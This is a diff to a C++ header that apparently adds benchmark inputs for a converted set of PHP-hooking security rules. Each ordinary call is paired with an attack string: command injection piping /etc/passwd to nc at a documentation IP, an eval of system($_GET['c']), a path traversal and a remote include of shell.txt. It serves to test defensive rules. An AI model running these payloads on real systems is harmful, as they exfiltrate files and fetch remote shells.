@@ -35,4 +35,24 @@ struct Conversion {
 // are not there or none of them holds a rule that could be converted.
 bool convert(const std::string &rules_dir, Conversion &out, std::string *error);
 
+// The calls the benchmarks make on the converted pack: a label, the hooked function and its
+// parameters.
+struct BenchCall {
+    const char *name;
+    const char *function;
+    std::vector<std::string> params;
+};
+inline const BenchCall kBenchCalls[] = {
+    {"system, ordinary",
+     "system",
+     {"convert /var/www/site/wp-content/uploads/2026/12/photo.png -resize 200x200 /tmp/t.png"}},
+    {"system, attack", "system", {"ping -c 1 127.0.0.1; cat /etc/passwd | nc 198.51.100.7 4444"}},
+    {"eval, ordinary", "eval", {"return array('title' => 'Hello world', 'count' => 3);"}},
+    {"eval, attack", "eval", {"@system($_GET['c']); echo base64_decode('cGhwaW5mbygpOw==');"}},
+    {"include, ordinary", "include", {"/var/www/site/wp-content/themes/twentytwentysix/functions.php"}},
+    {"include, attack", "include", {"../../../../../../etc/passwd"}},
+    {"include, remote", "include", {"http://198.51.100.7/shell.txt?"}},
+};
+constexpr int kBenchCallCount = sizeof kBenchCalls / sizeof kBenchCalls[0];
+
 }  // namespace crs
